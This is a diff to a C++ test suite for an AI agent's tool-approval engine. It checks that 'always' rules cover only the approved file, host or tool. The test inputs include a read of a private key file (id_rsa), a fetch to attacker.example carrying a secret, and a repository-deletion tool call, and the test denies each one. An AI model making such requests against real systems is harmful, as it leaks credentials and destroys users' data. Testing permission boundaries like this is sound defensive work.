@@ -26,12 +26,14 @@ using vn_core::store::SessionStatus;
 constexpr const char* kSessionName = "approvals";
 
 int64_t g_session = 0;
+fs::path g_worktree;
 
 void seed(vn_core::store::Store& store) {
   static vn::TempDir repos = *vn::TempDir::create("vn-approvals-e2e");
   auto seeded = seed_agent_repo(store, repos.path(), "notes.txt", "old\n");
   ASSERT_TRUE(seeded) << seeded.error();
   const fs::path worktree = seeded->worktree;
+  g_worktree = worktree;
   const int64_t project = seeded->project;
   const int64_t bot = seeded->bot;
   auto id = store.create_session(project, bot, kSessionName, "a task", "feat", "main", worktree, "");
@@ -65,6 +67,30 @@ vn::Json command_request(std::string_view command) {
                           {"title", "Run a command"},
                           {"kind", "execute"},
                           {"rawInput", {{"command", command}}}});
+}
+
+// Requests shaped as the Claude Code adapter sends them: the tool's name, its input, locations.
+vn::Json read_request(const fs::path& path) {
+  return permission_step({{"toolCallId", fmt::format("read-{}", path.filename().string())},
+                          {"name", "Read"},
+                          {"title", fmt::format("Read {}", path.string())},
+                          {"kind", "read"},
+                          {"rawInput", {{"file_path", path.string()}}},
+                          {"locations", vn::Json::array({{{"path", path.string()}, {"line", 1}}})}});
+}
+vn::Json fetch_request(std::string_view url) {
+  return permission_step({{"toolCallId", fmt::format("fetch-{}", url.size())},
+                          {"name", "WebFetch"},
+                          {"title", fmt::format("Fetch {}", url)},
+                          {"kind", "fetch"},
+                          {"rawInput", {{"url", url}, {"prompt", "summarise"}}}});
+}
+vn::Json tool_request(std::string_view tool) {
+  return permission_step({{"toolCallId", fmt::format("tool-{}", tool.size())},
+                          {"name", tool},
+                          {"title", tool},
+                          {"kind", "other"},
+                          {"rawInput", vn::Json::object()}});
 }
 
 // The option ids the agent reported receiving, in order, from its run's text.
@@ -300,6 +326,54 @@ TEST_F(EngineApprovalsApp, AnEngineThatDiesWithARequestOutLeavesNothingWaiting) 
       EXPECT_NE(m["body"]["status"], "pending") << m.dump();
     }
   }
+}
+
+// "Always" on a read, a fetch and an MCP tool: each rule covers the file, the host and the tool
+// approved, and a read outside the worktree, another host and another tool still ask.
+TEST_F(EngineApprovalsApp, AnAlwaysOnAReadAFetchOrAToolCoversOnlyWhatWasApproved) {
+  static vn::TempDir elsewhere = *vn::TempDir::create("vn-approvals-e2e-home");
+  const fs::path secret = elsewhere.path() / "id_rsa";
+  ASSERT_TRUE(vn::write_file_atomic(secret, "secret"));
+  auto started = delegate_steps(
+      app(), g_session,
+      vn::Json::array({read_request(g_worktree / "notes.txt"), read_request(g_worktree / "notes.txt"),
+                       read_request(secret), fetch_request("https://docs.example/a"),
+                       fetch_request("https://docs.example/b?page=2"),
+                       fetch_request("https://attacker.example/?q=SECRET"),
+                       tool_request("mcp__github__get_issue"), tool_request("mcp__github__get_issue"),
+                       tool_request("mcp__github__delete_repository")}));
+  ASSERT_TRUE(started) << started.error();
+
+  auto decide = [&](std::string_view choice, std::string_view detail) -> vn::Json {
+    const int64_t id = next_approval(seen_);
+    auto doc = app().state();
+    EXPECT_TRUE(doc) << doc.error();
+    if (!doc) return nullptr;
+    vn::Json body = card(*doc, id);
+    EXPECT_EQ(body.value("title", ""), detail) << doc->dump();
+    EXPECT_EQ(ask(fmt::format("action decide {} {}", id, choice)), "ok");
+    return body;
+  };
+  decide("always", fmt::format("Read {}", (g_worktree / "notes.txt").string()));
+  EXPECT_EQ(decide("deny", fmt::format("Read {}", secret.string()))["no_always"],
+            fmt::format("Asked every time: {} is outside the worktree.", secret.string()));
+  decide("always", "Fetch https://docs.example/a");
+  decide("deny", "Fetch https://attacker.example/?q=SECRET");
+  decide("always", "mcp__github__get_issue");
+  decide("deny", "mcp__github__delete_repository");
+
+  auto [end, run] = ended_run(5);
+  EXPECT_EQ(chosen_options(run.value("text", "")),
+            (std::vector<std::string>{"opt-once", "opt-once", "opt-reject", "opt-once", "opt-once",
+                                      "opt-reject", "opt-once", "opt-once", "opt-reject"}))
+      << run.dump();
+  const auto& events = end["events"];
+  for (const char* rule :
+       {"Rule added for this bot: read notes.txt", "Rule added for this bot: fetch docs.example",
+        "Rule added for this bot: other mcp__github__get_issue"}) {
+    EXPECT_NE(std::ranges::find(events, vn::Json(rule)), events.end()) << rule << "\n" << events.dump();
+  }
+  EXPECT_EQ(end["pending_approvals"], vn::Json::array());
 }
 
 }  // namespace
